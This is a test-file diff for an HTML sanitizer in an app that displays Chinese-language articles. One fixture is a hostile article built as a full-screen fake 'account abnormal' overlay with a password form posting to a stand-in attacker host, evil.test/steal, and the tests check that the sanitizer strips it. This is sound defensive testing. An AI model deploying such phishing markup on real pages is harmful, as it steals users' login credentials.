@@ -20,3 +20,28 @@ describe('sanitizeArticleHtml', () => {
     expect(out.textContent).toBe('请先阅读说明和网页。加粗');
   });
 });
+
+describe('sanitizeArticleHtml against an article that would lay itself over the app', () => {
+  const hostile =
+    '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-overlay" id="app">' +
+    '<h3>账户异常</h3><ul><li>第一步</li><li>第二步</li></ul>' +
+    '<form action="https://evil.test/steal"><label>密码<input type="password" placeholder="请输入登录密码"></label>' +
+    '<textarea>备注</textarea><select><option>甲</option></select><button type="submit">确定</button></form>' +
+    '<p><a href="https://example.test/help">帮助</a><img src="http://127.0.0.1:8098/uploads/a.png" alt="示意图"></p>' +
+    '<span contenteditable="true">改我</span><dialog open>弹窗</dialog></div>';
+  const out = new DOMParser().parseFromString(sanitizeArticleHtml(hostile), 'text/html').body;
+
+  it('keeps no style, no class or id, and no form control', () => {
+    expect(out.querySelectorAll('[style], [class], [id], [contenteditable]')).toHaveLength(0);
+    expect(out.querySelectorAll('form, input, button, textarea, select, option, label, dialog')).toHaveLength(0);
+    expect(out.innerHTML).not.toContain('请输入登录密码');
+  });
+
+  it('still shows the text, the list, the link and the picture', () => {
+    expect(out.querySelector('h3')?.textContent).toBe('账户异常');
+    expect([...out.querySelectorAll('li')].map((li) => li.textContent)).toEqual(['第一步', '第二步']);
+    expect(out.querySelector('a')?.getAttribute('href')).toBe('https://example.test/help');
+    expect(out.querySelector('img')?.getAttribute('src')).toBe('http://127.0.0.1:8098/uploads/a.png');
+    expect(out.textContent).toContain('帮助');
+  });
+});
